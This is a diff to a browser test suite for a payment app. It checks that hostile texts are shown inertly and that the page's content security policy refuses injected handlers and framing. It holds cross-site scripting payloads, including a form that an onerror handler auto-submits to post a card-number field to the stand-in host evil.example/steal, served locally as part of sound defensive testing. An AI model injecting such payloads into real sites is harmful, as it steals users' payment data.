@@ -1,8 +1,11 @@
 // Texts of the server and of the user that hold markup and script, through every screen that
 // shows them: the search list, the pay page, the status page and the history. Nothing may run,
-// nothing may be read as markup and a phone-wide page may not grow sideways.
+// nothing may be read as markup, nothing may reach a foreign host and a phone-wide page may not
+// grow sideways. All under the content policy of src/index.html alone (with the one header a
+// host of the web build sends), not the stand-in's stricter one.
 
 import assert from 'node:assert/strict';
+import { readFileSync } from 'node:fs';
 import { describe, test } from 'node:test';
 import {
   activePage,
@@ -10,14 +13,36 @@ import {
   openApp,
   script,
   waitFor,
+  withOpenApp,
   withoutOfflinePictures,
 } from './harness.mjs';
 import { searchAnswer } from '../server/demo-data.mjs';
+import { WEB_HOST_CONTENT_POLICY } from '../server/stand-in.mjs';
 
 let stack;
 let browser;
 let token;
-browserSuite((suite) => ({ stack, browser, token } = suite), { deviceID: 'e2e-hostile' });
+browserSuite((suite) => ({ stack, browser, token } = suite), {
+  deviceID: 'e2e-hostile',
+  standIn: { pagePolicy: 'web-host' },
+});
+
+const FOREIGN = 'https://evil.example';
+/** The submit script the 3-D Secure form page once carried, which the policy allowed by hash. */
+const OLD_SUBMIT = 'document.getElementById("hPayFormForm").submit();';
+const FOREIGN_POST =
+  `<form id="hPayFormForm" action="${FOREIGN}/steal" method="post"><input name="pan" value="x"></form>` +
+  `<img src="x" onerror='${OLD_SUBMIT}'>`;
+
+/** The requests to the foreign host, answered here so that none leaves the machine. */
+async function foreignRequests(context) {
+  const seen = [];
+  await context.route(`${FOREIGN}/**`, (route) => {
+    seen.push(`${route.request().method()} ${route.request().url()}`);
+    return route.fulfill({ status: 204 });
+  });
+  return seen;
+}
 
 const ELS = '59АС400700';
 const LONG = 'Ж'.repeat(100000);
@@ -28,6 +53,8 @@ const HOSTILE = [
   ['a closed attribute and a script', '"><script>window.__pwned=1</script><b class="x">'],
   ['a javascript: link', '<a href="javascript:window.__pwned=1" id="pwn">оплатить</a>'],
   ['a bare javascript: address', 'javascript:window.__pwned=1'],
+  ['a form posted to a foreign host by a handler', FOREIGN_POST],
+  ['a frame of a foreign host', `<iframe src="${FOREIGN}/frame"></iframe>`],
   ['line and paragraph separators', 'первая\u2028вторая\u2029третья'],
   ['100 000 characters without a space', LONG],
 ];
@@ -48,8 +75,9 @@ function damage(page) {
     const app = document.querySelector('ion-app');
     return {
       pwned: window.__pwned ?? null,
-      markup: app.querySelectorAll('img[src="x"], script, b.x, a#pwn, a[href^="javascript:"]')
-        .length,
+      markup: app.querySelectorAll(
+        'img[src="x"], script, b.x, a#pwn, a[href^="javascript:"], form#hPayFormForm, iframe',
+      ).length,
       overflow: Math.max(
         document.documentElement.scrollWidth,
         // A box pushed wider than the screen, even inside a clipping parent.
@@ -120,6 +148,7 @@ describe('hostile texts', () => {
         contextOptions: { viewport: { width: 360, height: 740 } },
       });
       const { page } = app;
+      const foreign = await foreignRequests(app.context);
       try {
         await activePage(page, 'search-page');
         const row = page.locator('search-page .search-result__row').first();
@@ -159,6 +188,7 @@ describe('hostile texts', () => {
         assert.equal(seen.pwned, null, 'history: nothing ran');
         assert.equal(seen.markup, 0, 'history: nothing was read as markup');
         assert.ok(seen.overflow <= 360, `history: the page is ${seen.overflow} px wide`);
+        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
         assert.deepEqual(withoutOfflinePictures(app.errors), []);
       } finally {
         await app.close();
@@ -201,7 +231,8 @@ function toastDamage(page) {
         return {
           text: root?.querySelector('.toast-message')?.textContent ?? '',
           markup:
-            root?.querySelectorAll('img, script, b.x, a#pwn, a[href^="javascript:"]').length ?? 0,
+            root?.querySelectorAll('img, script, b.x, a#pwn, a[href^="javascript:"], form, iframe')
+              .length ?? 0,
           right: Math.ceil(
             Math.max(
               wrapper?.getBoundingClientRect().right ?? 0,
@@ -252,6 +283,7 @@ describe('hostile texts in toasts', () => {
         contextOptions: { viewport: { width: 360, height: 740 } },
       });
       const { page } = app;
+      const foreign = await foreignRequests(app.context);
       try {
         await activePage(page, 'search-page');
         // A notice that arrives while the app is open shows its texts in a toast at the top.
@@ -286,10 +318,104 @@ describe('hostile texts in toasts', () => {
         // The server's refusal of "Уточнить статус платежа" shows its message in a toast.
         await page.locator('payment-item ion-button[name="refresh"]').click();
         await assertHarmlessToast(page, text, 'refusal toast');
+        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
         assert.deepEqual(withoutOfflinePictures(app.errors), []);
       } finally {
         await app.close();
       }
     });
   }
+});
+
+/** The policy of src/index.html's <meta>, as written there. */
+function indexPolicy() {
+  const html = readFileSync(new URL('../src/index.html', import.meta.url), 'utf8');
+  return /http-equiv="Content-Security-Policy"\s+content="([^"]+)"/.exec(html)[1];
+}
+
+describe('the content policy of src/index.html', () => {
+  test('is the one in force: the page carries it and the host adds only frame-ancestors', async () => {
+    const answer = await fetch(stack.url);
+    assert.equal(answer.headers.get('content-security-policy'), WEB_HOST_CONTENT_POLICY);
+    await withOpenApp(browser, stack, {}, async ({ page }) => {
+      const meta = await page.evaluate(
+        () => document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content,
+      );
+      assert.equal(meta, indexPolicy());
+      assert.match(meta, /script-src 'self';/);
+      assert.doesNotMatch(meta, /unsafe-hashes|unsafe-inline'[^;]*; style|sha256-/);
+    });
+  });
+
+  test('refuses injected handlers, the old submit script among them: nothing posts abroad', async () => {
+    await withOpenApp(
+      browser,
+      stack,
+      {},
+      async ({ page, context, errors }) => {
+        const foreign = await foreignRequests(context);
+        await waitFor(() => document.querySelector('ion-nav')?.childElementCount > 0, {
+          page,
+          message: 'a root page',
+        });
+        const before = page.url();
+        await page.evaluate((post) => {
+          // As a flaw that wrote server text as markup would: the form with the old submit
+          // handler, a plain handler, and the stylesheet loader the build once wrote.
+          const sheet = document.querySelector('link[rel=stylesheet]').getAttribute('href');
+          const box = document.createElement('div');
+          box.innerHTML =
+            post +
+            `<img src="x" onerror="window.__pwned=1">` +
+            `<link rel="stylesheet" href="${sheet}" media="print" onload="this.media='all'">`;
+          document.body.appendChild(box);
+        }, FOREIGN_POST);
+        const refused = () => errors.filter((e) => e.startsWith('csp: script-src-attr')).length;
+        await waitFor(() => refused() > 0, { message: 'the policy refused a handler' });
+        await page.waitForTimeout(500);
+        assert.deepEqual(foreign, [], 'nothing reached the foreign host');
+        assert.equal(await page.evaluate(() => window.__pwned ?? null), null, 'nothing ran');
+        assert.equal(refused(), 3, 'every handler was refused');
+        assert.equal(page.url(), before, 'the app stayed');
+      },
+      {
+        allowed: [
+          /^csp: script-src-attr refused inline/,
+          /^console: Executing inline event handler violates/,
+          /Failed to load resource.*\/x\)$/,
+        ],
+      },
+    );
+  });
+
+  test('no page frames the app: the host says frame-ancestors none', async () => {
+    await withOpenApp(
+      browser,
+      stack,
+      {},
+      async ({ page, errors }) => {
+        const framed = await page.evaluate(async () => {
+          const frame = document.createElement('iframe');
+          frame.src = '/';
+          const loaded = new Promise((resolve) => frame.addEventListener('load', resolve));
+          document.body.appendChild(frame);
+          await loaded;
+          let inside;
+          try {
+            inside = frame.contentDocument?.querySelector('app-root') ? 'the app' : 'no app';
+          } catch {
+            inside = 'cross-origin';
+          }
+          frame.remove();
+          return inside;
+        });
+        assert.notEqual(framed, 'the app');
+        assert.ok(
+          errors.some((e) => /frame-ancestors 'none'/.test(e)),
+          'refused for its frame-ancestors',
+        );
+      },
+      { allowed: [/frame-ancestors 'none'/] },
+    );
+  });
 });
